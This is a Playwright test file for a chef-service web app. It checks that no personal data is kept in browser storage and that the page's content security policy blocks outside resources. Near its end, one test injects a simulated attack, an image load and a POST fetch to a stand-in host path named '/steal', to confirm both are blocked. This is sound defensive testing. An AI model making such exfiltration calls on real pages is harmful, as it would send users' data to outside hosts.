import { expect, test, type Page } from '@playwright/test'
import { CHEF_PHONE, openScreen, orderBoard, reportTemperature, screenOf, signIn } from './support/app'
import { resetService, SERVICE_ORIGIN } from './support/service'

// What the page keeps on the disk and what its content policy lets it load,
// with a chef signed in and the screens that read the chef's profile open.

test.beforeEach(async ({ request }) => {
  await resetService(request)
})

/** Every content-policy violation of the page and its embedded documents, as `directive blocked-address`. */
async function recordViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = []
    ;(window as unknown as { __violations: string[] }).__violations = seen
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    )
  })
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)
}

test('after sign-in the disk holds none of the chef’s personal data', async ({ page, request }) => {
  await signIn(page, CHEF_PHONE)
  await reportTemperature(page)
  await page.getByRole('tab', { name: '个人中心' }).click()
  await page.getByRole('tab', { name: '订单' }).click()
  await expect(orderBoard(page)).toBeVisible()

  const profile = (await (await request.get(`${SERVICE_ORIGIN}/__dev/applications`)).json()) as Array<{
    phone: string
    chefName: string
  }>
  const chef = profile.find((entry) => entry.phone === CHEF_PHONE)!
  const onDisk = await page.evaluate(() => JSON.stringify({ ...localStorage }))
  expect(onDisk).toContain('chef:noFirst')
  for (const personal of [CHEF_PHONE, chef.chefName, 'idcard-front', '"latitude"', 'chefCard'])
    expect(onDisk).not.toContain(personal)
})

test('the content policy lets the app and its local pages run, and loads nothing from elsewhere', async ({
  page,
}) => {
  const violations = await recordViolations(page)
  await signIn(page, CHEF_PHONE)
  await reportTemperature(page)
  await page.getByRole('tab', { name: /待服务/ }).click()
  await expect(orderBoard(page).getByRole('button', { name: '开始出发' }).first()).toBeVisible()

  // The navigation page runs its own script inside the app's page.
  await openScreen(page, 'pages/homePage/excuteUrl')
  const navigation = screenOf(page, 'pages/homePage/excuteUrl').frameLocator('iframe[title="导航"]')
  await navigation.getByRole('button', { name: '导航' }).click()
  await expect(navigation.getByRole('status')).toHaveText('缺少目的地坐标，无法导航')

  // The icon font's web fallback is named in the kit's stylesheet and never needed (the font itself is inline).
  expect((await violations()).filter((entry) => !entry.startsWith('font-src'))).toEqual([])

  // What a hostile record could try: a picture and a call to another host.
  await page.evaluate(() => {
    const picture = document.createElement('img')
    picture.src = 'https://elsewhere.example/track.png'
    document.body.append(picture)
    void fetch('https://elsewhere.example/steal', { method: 'POST', body: 'x' }).catch(() => undefined)
  })
  await expect
    .poll(async () => (await violations()).filter((entry) => !entry.startsWith('font-src')).sort())
    .toEqual(['connect-src https://elsewhere.example/steal', 'img-src https://elsewhere.example/track.png'])
})
